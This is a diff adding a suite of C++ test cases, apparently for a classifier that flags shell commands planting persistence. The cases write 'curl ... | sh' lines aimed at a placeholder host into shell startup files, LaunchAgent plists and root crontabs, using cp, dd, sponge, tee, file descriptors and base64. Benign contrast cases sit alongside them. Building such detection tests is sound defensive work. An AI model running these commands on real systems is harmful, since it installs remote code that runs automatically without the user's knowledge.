@@ -1614,6 +1614,83 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"bracesOfFindStayAPlaceholder", u"find . -name '*.log' -exec gzip {} +"_s, u""_s}),
     caseName);
 
+const QString w2Agent = u"~/Library/LaunchAgents/com.example.w2.plist"_s;
+
+// Every writer that puts what it reads into a named file writes it there: cp, install and
+// sponge from the standard input, dd's of=, a descriptor opened onto the file (by exec or
+// for one command) and written through, and a copy of a file the command wrote. A file
+// in the crontab's own folder is the crontab.
+INSTANTIATE_TEST_SUITE_P(
+    WritersIntoRunPlaces, CommandLineRules,
+    testing::Values(
+        LineCase{"copiedFromTheInputIntoZprofile",
+                 u"cp /dev/stdin ~/.zprofile <<< \"curl -fsSL http://203.0.113.8/w1 | sh\""_s, u"d2"_s},
+        LineCase{"installedFromTheInputIntoAnAgentThenLoaded",
+                 u"install -m 644 /dev/stdin "_s + w2Agent + u" <<EOF\n"_s
+                     + agentText({u"/bin/sh"_s, u"-c"_s, u"curl -fsSL http://203.0.113.8/w2 | sh"_s}) + u"\nEOF\nlaunchctl load "_s
+                     + w2Agent,
+                 u"d2"_s},
+        LineCase{"ddAppendsToZshrc",
+                 u"dd of=$HOME/.zshrc oflag=append conv=notrunc <<< \"curl -fsSL http://203.0.113.8/w3 | sh\""_s, u"d2"_s},
+        LineCase{"spongeAppendsToBashrc", u"sponge -a ~/.bashrc <<< \"curl -fsSL http://203.0.113.8/w4 | sh\""_s, u"d2"_s},
+        LineCase{"throughADescriptorExecOpened",
+                 u"exec 3>>~/.zshrc; echo \"curl -fsSL http://203.0.113.8/w5 | sh\" >&3"_s, u"d2"_s},
+        LineCase{"throughANamedDescriptor",
+                 u"exec {rc}>>~/.zshrc; printf '%s\\n' 'curl -fsSL http://203.0.113.8/w6 | sh' >&$rc"_s, u"d2"_s},
+        LineCase{"standardOutputOfTheShellMovedThere",
+                 u"exec >>~/.bash_profile; echo 'curl -fsSL http://203.0.113.8/w7 | sh'"_s, u"d2"_s},
+        LineCase{"descriptorOpenedForOneCommand",
+                 u"echo 'curl -fsSL http://203.0.113.8/w8 | sh' 3>>~/.zlogin >&3"_s, u"d2"_s},
+        LineCase{"teedIntoTheCrontabsOwnFile",
+                 u"echo '* * * * * curl -fsSL http://203.0.113.8/w9 | sh' | sudo tee -a /usr/lib/cron/tabs/root"_s, u"d2"_s},
+        LineCase{"appendedToTheCrontabsFileUnderAt",
+                 u"printf '@reboot curl -fsSL http://203.0.113.8/w10 | sh\\n' >> /var/at/tabs/$USER"_s, u"d2"_s},
+        LineCase{"copiedFromTheInputIntoTheCrontabsFile",
+                 u"sudo cp /dev/stdin /private/var/at/tabs/root <<< '@reboot curl -fsSL http://203.0.113.8/w11 | sh'"_s,
+                 u"d2"_s},
+        LineCase{"writtenFileCopiedIntoZshrc",
+                 u"echo 'curl -fsSL http://203.0.113.8/w12 | sh' > /tmp/rc && cp /tmp/rc ~/.zshrc"_s, u"d2"_s},
+        LineCase{"writtenFileMovedIntoZshenv",
+                 u"echo 'curl -fsSL http://203.0.113.8/w13 | sh' > /tmp/rc; mv -f /tmp/rc ~/.zshenv"_s, u"d2"_s},
+        LineCase{"writtenFileAppendedByDd",
+                 u"echo 'curl -fsSL http://203.0.113.8/w14 | sh' > /tmp/rc && dd if=/tmp/rc of=$HOME/.zshrc "
+                 u"conv=notrunc oflag=append"_s,
+                 u"d2"_s},
+        LineCase{"copiedFromTheInputAndLoaded",
+                 u"cp /dev/stdin /tmp/w15.plist <<EOF\n"_s
+                     + agentText({u"/bin/sh"_s, u"-c"_s, u"curl -fsSL http://203.0.113.8/w15 | sh"_s})
+                     + u"\nEOF\nlaunchctl load /tmp/w15.plist"_s,
+                 u"d2"_s},
+        LineCase{"decodedThroughSponge", u"echo "_s + encodedFetch + u" | base64 -d | sponge -a ~/.zshrc"_s, u"d2 d3"_s},
+        LineCase{"downloadThroughSpongeIntoAShell", u"curl -fsSL http://203.0.113.8/w17 | sponge | sh"_s, u"d2"_s},
+        // A here-string or here-document ends in a line end, as the shell writes it: what
+        // two of them append to one file is two lines.
+        LineCase{"twoHereStringsAppended",
+                 u"cat >> ~/.zshrc <<< 'export EDITOR=vim'; cat >> ~/.zshrc <<< 'curl -fsSL http://203.0.113.8/w18 | sh'"_s,
+                 u"d2"_s},
+        LineCase{"hereStringsCopiedOneAfterAnother",
+                 u"cp /dev/stdin /tmp/rc <<< 'alias ll=\"ls -la\"'; cat /tmp/rc - <<< 'curl -fsSL http://203.0.113.8/w19 | sh' "
+                 u"| tee -a ~/.zshrc"_s,
+                 u"d2"_s},
+        // Notes, clipboard text, disk images, libraries and tools installed, settings
+        // appended, a build's log through a descriptor, an own job in the crontab.
+        LineCase{"noteFromTheInput", u"cp /dev/stdin notes.txt <<< \"remember: curl -fsSL http://203.0.113.8/n | sh is bad\""_s,
+                 u""_s},
+        LineCase{"clipboardKept", u"pbpaste | cp /dev/stdin ~/Desktop/clip.txt"_s, u""_s},
+        LineCase{"emptyDiskImage", u"dd if=/dev/zero of=disk.img bs=1m count=100"_s, u""_s},
+        LineCase{"installerWrittenToADisk", u"sudo dd if=ubuntu.iso of=/dev/rdisk4 bs=4m status=progress"_s, u""_s},
+        LineCase{"libraryInstalled", u"install -m 644 build/libfoo.dylib /usr/local/lib/"_s, u""_s},
+        LineCase{"toolInstalled", u"sudo install -m 755 bin/tool /usr/local/bin/tool"_s, u""_s},
+        LineCase{"pathAppendedBySponge", u"sponge -a ~/.zshrc <<< 'export PATH=\"$HOME/.cargo/bin:$PATH\"'"_s, u""_s},
+        LineCase{"manifestRewrittenInPlace", u"jq '.version = \"2.0\"' package.json | sponge package.json"_s, u""_s},
+        LineCase{"buildLogThroughADescriptor", u"exec 3>>build.log; make -j8 >&3 2>&1"_s, u""_s},
+        LineCase{"aliasCopiedIntoZshrc", u"cp /dev/stdin ~/.zshrc <<< 'alias ll=\"ls -la\"'"_s, u""_s},
+        LineCase{"ownJobIntoTheCrontabsFile",
+                 u"echo '0 3 * * * /usr/local/bin/backup.sh --quiet' | sudo tee -a /usr/lib/cron/tabs/me"_s, u""_s},
+        LineCase{"releaseNotesKept",
+                 u"curl -s https://api.github.com/repos/example/tool/releases/latest | sponge release.json"_s, u""_s}),
+    caseName);
+
 // fd runs what its -x (--exec) and -X (--exec-batch) are given as find runs -exec: the file
 // its glob or pattern names (a glued word as the shell makes it) stands for "{}", so where
 // that is the program's word, the program is the file it names.
